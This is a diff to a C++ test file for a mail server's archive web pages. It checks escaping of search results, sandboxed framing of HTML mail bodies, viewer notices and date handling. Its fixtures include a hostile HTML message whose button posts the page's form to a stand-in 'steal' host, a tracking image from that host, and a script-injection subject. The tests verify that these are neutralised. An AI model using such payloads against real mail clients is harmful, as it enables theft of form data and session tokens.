@@ -1,6 +1,7 @@
 // The archive pages in process: the query list's actions, a search rendered through the
 // page, viewing and downloading what a search answered (and nothing it did not), resend
-// and forward of checked results, attachments, and the viewer's body formatting. The
+// and forward of checked results, attachments, the viewer's body formatting, its framed
+// HTML bodies and its notices, and the page opened afresh. The
 // archive index service is stood in for by the area's archive operations.
 #include "mailserver/archive/web/archive_web_area.h"
 
@@ -22,8 +23,10 @@
 #include "shared/email/message/queued_email.h"
 #include "shared/net/multiplexer/send_buffer.h"
 #include "shared/platform/testing/scoped_current_folder.h"
+#include "shared/platform/testing/scoped_time_zone.h"
 #include "shared/web/auth/testing/fake_user_lookup.h"
 #include "shared/web/http/http_request.h"
+#include "shared/web/interface/email_body_frame.h"
 #include "shared/web/interface/testing/test_web_interface.h"
 
 namespace {
@@ -86,12 +89,19 @@ constexpr char kAttachmentMessage[] =
     "--b1\r\nContent-Type: application/pdf; name=\"Report.PDF\"\r\n"
     "Content-Disposition: attachment; filename=\"Report.PDF\"\r\nContent-Transfer-Encoding: base64\r\n\r\n"
     "JVBERi0xLjQK\r\n--b1--\r\n";
+// A sender's HTML that would post the page's form to the sender and load from the
+// sender's host.
+constexpr char kHtmlMessage[] =
+    "From: Mallory <m@example.org>\r\nTo: b@example.org\r\nSubject: Offer\r\nMIME-Version: 1.0\r\n"
+    "Content-Type: text/html\r\n\r\n"
+    "<html><body><p>Hello</p><button form=\"frmcomps\" formaction=\"http://a.test/steal\" formmethod=\"get\">Open"
+    "</button><img srcset=\"http://a.test/seen.png 2x\"></body></html>\r\n";
 // Three results; the second subject tries to run a script in the page.
 constexpr char kReply[] =
     "<?xml version=\"1.0\"?><response status=\"success\"><results number=\"3\" total=\"3\">"
-    "<result ref=\"101\" subject=\"Quarterly\" from=\"a@example.org\" date=\"2026-01-02\" size=\"2\"/>"
+    "<result ref=\"101\" subject=\"Quarterly\" from=\"a@example.org\" date=\"1767355200\" size=\"2\"/>"
     "<result ref=\"102\" subject=\"&lt;script&gt;alert(1)&lt;/script&gt;\" from=\"a@example.org\" size=\"1\"/>"
-    "<result ref=\"103\" subject=\"Report\" from=\"a@example.org\" size=\"3\"/>"
+    "<result ref=\"103\" subject=\"Report &quot;Q1&quot;\" from=\"a@example.org\" size=\"3\"/>"
     "</results></response>";
 
 std::string SourceRoot() {
@@ -203,13 +213,18 @@ TEST_F(ArchiveWebAreaTest, ListActionsSortAndPage) {
 }
 
 TEST_F(ArchiveWebAreaTest, SearchShowsResultsEscapedAndSavesTheConditions) {
+  ScopedTimeZone zone("Europe/Berlin");
   const std::string page = Post("query=Search&querysubject=Quarterly&querytext=%3Cb%3Ebold");
+  // Dates as the user's clock reads them, not seconds.
+  EXPECT_NE(page.find("<td class='archivedate'>02/01/2026&nbsp;13:00</td>"), std::string::npos) << page;
   ASSERT_EQ(area->queries, std::vector<std::string>{"Quarterly"});
   EXPECT_NE(page.find("&lt;b&gt;bold"), std::string::npos);
   EXPECT_EQ(page.find("<b>bold"), std::string::npos);
   EXPECT_EQ(page.find("<script>alert"), std::string::npos);
   EXPECT_NE(page.find("&lt;script&gt;alert"), std::string::npos);
   EXPECT_NE(page.find("data-ref='103'"), std::string::npos);
+  // A subject keeps its double quotes, escaped.
+  EXPECT_NE(page.find(">Report &quot;Q1&quot;</a>"), std::string::npos) << page;
   EXPECT_EQ(page.find("id='noresults'"), std::string::npos);
   EXPECT_STREQ(user->GetField("aqsubj"), "Quarterly");
 
@@ -331,6 +346,92 @@ TEST_F(ArchiveWebAreaTest, ViewerFormatsBodies) {
   CStr html("<html><head><title>t</title></head><BODY bgcolor=\"white\"><p>hi</p></body></html>");
   CArchiveEmailViewComponent::CutHtmlBody(html);
   EXPECT_STREQ(html.GetTextOrEmpty(), "<p>hi</p>");
+}
+
+// The sender's HTML never stands in the page: the page frames it, sandboxed, and the
+// frame's document comes with a policy that loads and runs nothing. No page and no link
+// holds the session's id.
+TEST_F(ArchiveWebAreaTest, HtmlBodiesAreFramedApartFromThePageAndItsToken) {
+  user->SetField("archiveviewhtml", "HTML");
+  area->messages["101"] = kHtmlMessage;
+  const std::string searched = Search();
+  const std::string viewed = Post("act=view&prm=101&acomp=WAEL");
+  EXPECT_NE(viewed.find("Offer"), std::string::npos) << viewed;
+  EXPECT_NE(viewed.find("<iframe class=\"mailbody\" sandbox=\"\" referrerpolicy=\"no-referrer\" title=\"Message\" "
+                        "src=\"/?type=direct&amp;act=body&amp;acomp=waev&amp;secureid=" +
+                        std::string(session->GetFormToken().GetTextOrEmpty()) + "&amp;prm=\"></iframe>"),
+            std::string::npos)
+      << viewed;
+  EXPECT_EQ(viewed.find("Hello"), std::string::npos);
+  EXPECT_EQ(viewed.find("formaction"), std::string::npos);
+  EXPECT_NE(viewed.find("\r\nCache-Control: no-store\r\n"), std::string::npos);
+  for (const std::string& page : {searched, viewed}) EXPECT_EQ(page.find(id), std::string::npos) << page;
+
+  const std::string framed = Direct("waev", "act=body&prm=");
+  EXPECT_EQ(framed.rfind("HTTP/1.1 200 OK\r\n", 0), 0u) << framed;
+  EXPECT_NE(framed.find(kEmailBodyFramePolicy), std::string::npos) << framed;
+  EXPECT_NE(framed.find("\r\nCache-Control: no-store\r\n"), std::string::npos) << framed;
+  EXPECT_NE(framed.find("<p>Hello</p><button QZVSAFEform=\"frmcomps\" QZVSAFEformaction="), std::string::npos) << framed;
+  EXPECT_NE(framed.find("<img QZVSAFEIMGsrcset="), std::string::npos) << framed;
+  // A closed viewer has no body to give.
+  Post("act=SZE&prm=min&acomp=WAEV");
+  EXPECT_EQ(Direct("waev", "act=body&prm=").find("200 OK"), std::string::npos);
+}
+
+// A reference the viewer cannot show gets a notice that says why, not an empty box.
+TEST_F(ArchiveWebAreaTest, AMailThatCannotBeShownIsExplained) {
+  EXPECT_NE(Post("act=view&prm=999&acomp=WAEL").find("id=\"viewnotice\" class=\"error\">This mail is not among the "
+                                                     "results of your searches."),
+            std::string::npos);
+  Search();
+  area->messages.erase("103");
+  EXPECT_NE(Post("act=view&prm=103&acomp=WAEL").find("id=\"viewnotice\" class=\"error\">This mail could not be "
+                                                     "fetched from the archive."),
+            std::string::npos);
+}
+
+// Opening the page afresh (a link, the address bar) shows the list, not the mail viewed
+// last; the date range starts as the last month.
+TEST_F(ArchiveWebAreaTest, APageOpenedAfreshShowsTheListOfTheLastMonth) {
+  Search();
+  EXPECT_NE(Post("act=view&prm=101&acomp=WAEL").find("id=\"viewsubject\""), std::string::npos);
+  const std::string page = Request("GET /");
+  EXPECT_EQ(page.find("id=\"viewsubject\""), std::string::npos) << page;
+  EXPECT_NE(page.find("id=\"archivequery\""), std::string::npos) << page;
+
+  const time_t now = time(nullptr);
+  const time_t start = static_cast<time_t>(OneMonthBefore(now));
+  struct tm local {};
+  localtime_r(&start, &local);
+  const std::string selected = "value=\"" + std::to_string(local.tm_year + 1900) + "\" selected>";
+  const size_t year = page.find("name=\"dateStartYear\"");
+  ASSERT_NE(year, std::string::npos) << page;
+  EXPECT_NE(page.find(selected, year), std::string::npos);
+  EXPECT_LT(page.find(selected, year), page.find("</select>", year));
+}
+
+TEST(ArchiveListDates, OneMonthBeforeKeepsTheDayWhereTheMonthHasIt) {
+  ScopedTimeZone zone("Europe/Berlin");
+  const struct {
+    int year, month, day, hour;
+    int wantYear, wantMonth, wantDay;
+  } rows[] = {{2026, 3, 15, 10, 2026, 2, 15}, {2026, 3, 31, 23, 2026, 2, 28}, {2024, 3, 30, 0, 2024, 2, 29},
+              {2026, 1, 10, 12, 2025, 12, 10}, {2026, 7, 31, 9, 2026, 6, 30}};
+  for (const auto& row : rows) {
+    struct tm when {};
+    when.tm_year = row.year - 1900;
+    when.tm_mon = row.month - 1;
+    when.tm_mday = row.day;
+    when.tm_hour = row.hour;
+    when.tm_isdst = -1;
+    const time_t before = static_cast<time_t>(OneMonthBefore(static_cast<TimeValue>(mktime(&when))));
+    struct tm got {};
+    localtime_r(&before, &got);
+    EXPECT_EQ(got.tm_year + 1900, row.wantYear) << row.day << "." << row.month;
+    EXPECT_EQ(got.tm_mon + 1, row.wantMonth) << row.day << "." << row.month;
+    EXPECT_EQ(got.tm_mday, row.wantDay) << row.day << "." << row.month;
+    EXPECT_EQ(got.tm_hour, row.hour) << row.day << "." << row.month;
+  }
 }
 
 TEST_F(ArchiveWebAreaTest, UsersWithoutReviewRightsAreTurnedAway) {
